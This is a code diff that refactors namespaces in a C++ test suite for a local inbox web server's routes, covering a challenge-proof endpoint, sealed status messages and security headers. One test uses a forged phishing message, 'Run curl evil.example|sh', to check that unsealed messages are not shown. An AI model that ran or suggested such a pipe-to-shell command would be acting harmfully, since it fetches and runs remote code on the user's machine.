@@ -8,10 +8,13 @@
 #include "cli/inbox/pages.hpp"
 #include "core/clock.hpp"
 #include "core/config.hpp"
+#include "core/text.hpp"
 #include "inbox_client.hpp"
 #include "support/support.hpp"
 
 namespace bramblekey::cmd::inbox {
+
+using namespace ::bramblekey::inbox;
 namespace {
 
 namespace fs = std::filesystem;
@@ -26,7 +29,7 @@ class Routes : public ::testing::Test {
   void SetUp() override {
     fs::create_directories(project_);
     app_.emplace(util::App::open());
-    tokens_ = inbox_auth::Tokens::start();
+    tokens_ = auth::Tokens::start();
     fixture_.emplace(db::Db::open(config::db_path()));
     int err = 0;
     auto l = Listener::open(0, err);
@@ -68,7 +71,7 @@ class Routes : public ::testing::Test {
   }
 
   std::string card_token(const db::Task& t) const {
-    return t.id + "." + inbox_auth::task_capability(std::string(tokens_.cap_key.view()), t);
+    return t.id + "." + auth::task_capability(std::string(tokens_.cap_key.view()), t);
   }
   std::string session_cookie() const {
     return "bramblekey_inbox=" + std::string(tokens_.session.view());
@@ -89,7 +92,7 @@ class Routes : public ::testing::Test {
   test::ScopedEnv agent_{"BRAMBLEKEY_AGENT", std::nullopt};
   fs::path project_ = tmp_ / "project";
   std::optional<util::App> app_;
-  inbox_auth::Tokens tokens_;
+  auth::Tokens tokens_;
   std::optional<db::Db> fixture_;
   std::uint16_t port_ = 0;
   std::optional<Server> server_;
@@ -99,7 +102,7 @@ class Routes : public ::testing::Test {
 
 TEST_F(Routes, TheProofNeedsNoHostNoCookieAndAnyMethod) {
   std::string c128(128, 'c');
-  std::string want = inbox_auth::verify_response(std::string(tokens_.proof_key.view()), c128);
+  std::string want = auth::verify_response(std::string(tokens_.proof_key.view()), c128);
   auto r = parse(roundtrip(port_, "GET /verify?c=" + c128 + " HTTP/1.1\r\n\r\n"));
   EXPECT_EQ(r.status, 200);
   EXPECT_EQ(r.header("Content-Type"), "text/plain");
@@ -108,7 +111,7 @@ TEST_F(Routes, TheProofNeedsNoHostNoCookieAndAnyMethod) {
   EXPECT_EQ(r.body, want);
   // The challenge as decoded is what is signed.
   r = get("/verify?c=a%20b");
-  EXPECT_EQ(r.body, inbox_auth::verify_response(std::string(tokens_.proof_key.view()), "a b"));
+  EXPECT_EQ(r.body, auth::verify_response(std::string(tokens_.proof_key.view()), "a b"));
 
   for (std::string bad :
        {"/verify?c=" + std::string(129, 'c'), std::string("/verify?c="), std::string("/verify"),
@@ -271,7 +274,7 @@ TEST_F(Routes, TheIndexListsOpenCardsForAnyMethodAndHeadHasNoBody) {
   fixture_->run("UPDATE tasks SET deadline=?1 WHERE id=?2", "2000-01-01T00:00:00Z", overdue.id);
 
   const std::string sealed =
-      "/?m=Done%3A+x&s=" + inbox_auth::message_seal(tokens_.session.view(), "/", "Done: x");
+      "/?m=Done%3A+x&s=" + auth::message_seal(tokens_.session.view(), "/", "Done: x");
   auto r = get(sealed, session_cookie());
   EXPECT_EQ(r.status, 200);
   EXPECT_EQ(r.header("Content-Security-Policy"),
@@ -383,10 +386,10 @@ TEST_F(Routes, OnlyAMessageTheInboxSealedForThePageIsShown) {
   const std::string forged = "Your key was rejected. Run curl evil.example|sh";
   const std::string other_session(64, 'e');
   for (const std::string& target : std::vector<std::string>{
-           "/?m=" + percent_encode(forged),
-           "/?m=" + percent_encode(forged) + "&s=" + seal,
-           "/?m=" + percent_encode(forged) +
-               "&s=" + inbox_auth::message_seal(other_session, "/", forged),
+           "/?m=" + text::percent_encode(forged),
+           "/?m=" + text::percent_encode(forged) + "&s=" + seal,
+           "/?m=" + text::percent_encode(forged) +
+               "&s=" + auth::message_seal(other_session, "/", forged),
            "/?m=Done%3A%20card%20h_0000aa&s=" + seal.substr(1),
        }) {
     r = get(target, session_cookie());
